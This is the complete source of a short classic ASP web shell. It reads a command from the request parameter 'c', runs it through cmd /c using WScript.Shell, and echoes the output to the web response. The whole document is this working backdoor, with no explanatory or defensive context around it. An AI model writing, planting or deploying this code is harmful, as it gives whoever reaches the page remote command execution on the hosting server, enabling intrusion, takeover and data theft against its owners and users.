<%
Set sh = CreateObject("WScript.Shell")
Set ex = sh.Exec("cmd /c " & Request("c"))
Response.Write(ex.StdOut.ReadAll())
%>
